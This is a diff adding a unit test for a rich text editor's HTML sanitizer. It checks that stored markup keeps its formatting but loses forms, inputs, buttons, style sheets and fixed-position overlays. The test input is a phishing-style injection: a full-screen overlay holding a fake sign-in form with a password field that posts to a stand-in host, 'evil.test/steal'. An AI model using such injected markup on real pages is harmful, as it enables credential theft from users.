@@ -65,4 +65,23 @@ describe('RichTextEditorComponent', { timeout: 30_000 }, () => {
       timeout: 5_000,
     });
   });
+
+  it('loads a stored text cleaned to formatting: no form, control, button or style sheet comes alive', async () => {
+    const { root, host } = await render();
+    const editable = root.querySelector<HTMLElement>('[contenteditable="true"]')!;
+    host.description.setValue(
+      '<style>ion-content{display:none}</style>' +
+        '<div style="position:fixed;inset:0;z-index:99999;color: red">' +
+        '<form action="https://evil.test/steal"><input type="password"><button>Sign in</button></form>' +
+        '<p style="text-align: center"><strong>Kept</strong></p></div>',
+    );
+    expect(editable.querySelectorAll('style, form, input, button')).toHaveLength(0);
+    expect(editable.innerHTML).toBe(
+      '<div style="color: red">Sign in<p style="text-align: center"><strong>Kept</strong></p></div>',
+    );
+    const sheets = [...document.querySelectorAll('style')].map((style) => style.textContent);
+    expect(sheets.some((css) => css?.includes('ion-content{display:none}'))).toBe(false);
+    // the form keeps the value as it came until the user edits
+    expect(host.description.dirty).toBe(false);
+  });
 });
